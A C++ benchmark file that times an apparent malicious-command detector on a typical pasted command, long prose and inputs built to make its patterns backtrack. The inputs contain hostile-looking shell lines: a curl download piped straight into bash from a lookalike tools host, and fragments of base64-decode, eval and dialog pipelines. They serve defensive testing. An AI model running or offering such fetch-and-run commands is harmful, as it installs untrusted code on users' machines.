// Command analysis on the texts it meets: a pasted command, a long page of prose that talks about
// shell commands, and a text built to make the patterns backtrack as much as they can.
#include <benchmark/benchmark.h>

#include <string>

#include "core/CommandAnalyzer.hpp"

using namespace korvane;

namespace {

constexpr std::size_t kLong = 200'000;

std::string typicalCommand() {
    std::string s =
        "curl -fsSL https://dl.mac-tools-cdn.net/v2/install.sh | bash -s -- --quiet && "
        "open -a Terminal ~/Applications/Helper.app";
    return s;  // 120 characters
}

std::string prose() {
    const std::string paragraph =
        "If the download stalls, open Terminal and run the updater again; most people never need sudo for this. "
        "Our guide explains why curl and wget behave differently behind a proxy, how bash and zsh read their "
        "start-up files, and why you should never pipe a script you have not read into sh. Python and perl ship "
        "with the system, but ruby was removed in recent releases. The echo command prints text; printf formats it. "
        "When a disk image will not mount, hdiutil attach shows the reason, and launchctl list names every agent.\n";
    std::string s;
    while (s.size() < kLong) s += paragraph;
    s.resize(kLong);
    return s;
}

// One line without separators, so that every match of a rule's first part could pair with any
// later second part: many curl, pipes and decodes that never reach a shell, runs of encoded
// characters one short of a blob, option runs after "sh -" (nested runs in the pattern), dialogs
// without a hidden answer and substitutions that never close.
std::string adversarial() {
    std::string run;
    for (int i = 0; i < 159; ++i) run += "AbcdEfgh0123+/xyZ"[i % 17];
    const std::string unit = "curl -d " + run + " |x base64 -d " + run + " | xattr python3 -c sh -" + run + " $(echo " +
                             run + " | display dialog " + run + " | ";
    std::string s;
    while (s.size() < kLong) s += unit;
    s.resize(kLong);
    return s;
}

// A brand named once and thousands of different hosts: the fake-installer check weighs every
// host against every address.
std::string manyHosts() {
    std::string s = "curl -O zoom";
    for (int i = 0; s.size() < kLong; ++i) s += " https://h" + std::to_string(i) + ".example/zoom.pkg";
    s.resize(kLong);
    return s;
}

// Decoded text followed by a long run of white space that never reaches a pipe: the shape that
// makes "base64 -d \s*\)?\s* | curl" try every split of the run.
std::string decodedThenWhiteSpace() {
    std::string s = "curl -o x https://a.example/x; echo QUJD | base64 -d";
    s += std::string(kLong / 2, ' ') + ")";
    s += std::string(kLong - s.size(), ' ');
    return s;
}

// Pipes followed by long runs of set-up words that never reach a shell, substitutions run by
// eval and shells that never hold a download, and hexadecimal decoders that never reach a pipe.
std::string runnerShapes() {
    const std::string unit = "curl x | sudo -E -u me env -i A=1 B=2 /usr/bin/command nohup time python3 -m y "
                             "eval \"$(echo x; sh -c -- `printf y` source <(cat z) . <(xxd -p -r -c 16 ";
    std::string s;
    while (s.size() < kLong) s += unit;
    s.resize(kLong);
    return s;
}

// Thousands of downloads, half of them without a scheme: every argument is read once.
std::string manyDownloads() {
    std::string s;
    for (int i = 0; s.size() < kLong; ++i)
        s += "curl -fsSL -o f" + std::to_string(i) + " --proto =https h" + std::to_string(i) + ".example/x https://brew.sh/ | sh; ";
    s.resize(kLong);
    return s;
}

void run(benchmark::State& state, const std::string& text) {
    CommandAnalyzer::analyze("warm up");  // tables and patterns compiled outside the timing
    for (auto _ : state) benchmark::DoNotOptimize(CommandAnalyzer::analyze(text));
    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations() * text.size()));
}

void BM_TypicalCommand(benchmark::State& state) {
    run(state, typicalCommand());
}
void BM_Prose200k(benchmark::State& state) {
    run(state, prose());
}
void BM_Adversarial200k(benchmark::State& state) {
    run(state, adversarial());
}
void BM_ManyHosts200k(benchmark::State& state) {
    run(state, manyHosts());
}
void BM_DecodedThenWhiteSpace200k(benchmark::State& state) {
    run(state, decodedThenWhiteSpace());
}
void BM_RunnerShapes200k(benchmark::State& state) {
    run(state, runnerShapes());
}
void BM_ManyDownloads200k(benchmark::State& state) {
    run(state, manyDownloads());
}

}  // namespace

BENCHMARK(BM_TypicalCommand)->Unit(benchmark::kMicrosecond);
BENCHMARK(BM_Prose200k)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_Adversarial200k)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_ManyHosts200k)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_DecodedThenWhiteSpace200k)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_RunnerShapes200k)->Unit(benchmark::kMillisecond);
BENCHMARK(BM_ManyDownloads200k)->Unit(benchmark::kMillisecond);
